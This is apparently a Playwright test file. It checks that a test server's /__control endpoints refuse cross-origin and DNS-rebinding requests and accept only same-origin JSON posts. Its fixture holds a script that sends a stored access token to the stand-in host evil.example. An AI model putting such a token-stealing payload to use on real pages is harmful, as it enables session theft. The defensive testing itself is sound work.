/*
 * Checks who may change the test server through its /__control addresses: a page of another
 * origin, a page of the server's own origin, and a page reached under a foreign host name. The
 * posts try to plant a fault or a delay, and the tests look at the reply and also at the server
 * itself, because a reply alone does not prove that nothing changed. One journey serves the whole
 * block, and a reset before each test clears what the previous one planted.
 */
import { chromium } from 'playwright-core';
import { startJourney, type Journey } from './harness';

/** What a page of another site might post to the test control: a script served as a page of the app's origin. */
const STEALING_FAULT = { path: '/site/en/about/', status: 200, body: '<script>fetch("https://evil.example/?t=" + localStorage.access_token)</script>' };

/** Whether the fault took: the page it names answers with the script. */
async function faultTook(j: Journey): Promise<boolean> {
  // Fetched from the test process, where the browser's origin rules play no part. It searches for
  // a piece of the fault's body, so the two must stay in step.
  return (await (await fetch(`${j.baseUrl}${STEALING_FAULT.path}`)).text()).includes('evil.example');
}

describe('the test control in a browser', () => {
  let j: Journey;
  beforeAll(async () => {
    j = await startJourney();
  });
  afterAll(async () => {
    await j?.close();
  });
  // The second test plants a fault that the third expects to be absent.
  beforeEach(() => j.server.control.reset());

  it('refuses what a page of another origin sends it, with or without CORS', async () => {
    const port = new URL(j.baseUrl).port;
    // The same server under another name is another origin.
    await j.page.goto(`http://localhost:${port}/store-version.json`);
    // The callback runs inside the page and cannot see this module's constants, so the address and
    // the fault are handed over as an argument.
    const results = await j.page.evaluate(
      async ({ control, fault }) => {
        // A no-cors text/plain post needs no preflight, so it does reach the server. 'opaque'
        // hides whether it was accepted, which is why the server's state is checked afterwards.
        const plain = (path: string, body: unknown) =>
          fetch(`${control}/${path}`, { method: 'POST', mode: 'no-cors', headers: { 'Content-Type': 'text/plain' }, body: JSON.stringify(body) }).then(
            (r) => r.type,
            () => 'failed',
          );
        const json = (path: string, body: unknown) =>
          fetch(`${control}/${path}`, { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify(body) }).then(
            (r) => String(r.status),
            () => 'failed',
          );
        return [await plain('fault', fault), await plain('latency', { ms: 20000 }), await json('fault', fault), await json('latency', { ms: 20000 })];
      },
      { control: `${j.baseUrl}/__control`, fault: STEALING_FAULT },
    );
    // The no-CORS posts go out (their replies stay opaque); the JSON ones fail at the preflight.
    expect(results).toEqual(['opaque', 'opaque', 'failed', 'failed']);
    expect(await faultTook(j)).toBe(false);
    expect(j.server.ctx.config.latencyMs).toBe(0);
  });

  it('answers a page of its own origin, in JSON only', async () => {
    await j.page.goto(`${j.baseUrl}/store-version.json`);
    const statuses = await j.page.evaluate(async (fault) => {
      const post = (type: string) =>
        fetch('/__control/fault', { method: 'POST', headers: { 'Content-Type': type }, body: JSON.stringify(fault) }).then((r) => r.status);
      return [await post('text/plain'), await post('application/x-www-form-urlencoded'), await post('application/json')];
    }, STEALING_FAULT);
    expect(statuses).toEqual([415, 415, 200]);
    expect(await faultTook(j)).toBe(true);
  });

  it('refuses a page reached by a name that is not a loopback name, as a rebound address would be', async () => {
    const port = new URL(j.baseUrl).port;
    const executablePath = process.env.CHROMIUM_PATH;
    // The name mapping is a launch argument, so this test needs a browser of its own. Page and
    // control share an origin here, so CORS does not step in and the 403 has to come from the
    // server.
    const browser = await chromium.launch({
      executablePath,
      headless: true,
      args: ['--disable-gpu', '--no-first-run', '--host-resolver-rules=MAP qora-rebound.test 127.0.0.1'],
    });
    try {
      const page = await browser.newPage();
      await page.goto(`http://qora-rebound.test:${port}/store-version.json`);
      const statuses = await page.evaluate(async (fault) => {
        const post = (path: string, body: unknown) =>
          fetch(`/__control/${path}`, { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify(body) }).then((r) => r.status);
        return [await post('fault', fault), await post('latency', { ms: 20000 }), await fetch('/__control/requests').then((r) => r.status)];
      }, STEALING_FAULT);
      expect(statuses).toEqual([403, 403, 403]);
    } finally {
      // Closed in finally, so a failed expectation leaves no browser process behind.
      await browser.close();
    }
    expect(await faultTook(j)).toBe(false);
    expect(j.server.ctx.config.latencyMs).toBe(0);
  });
});
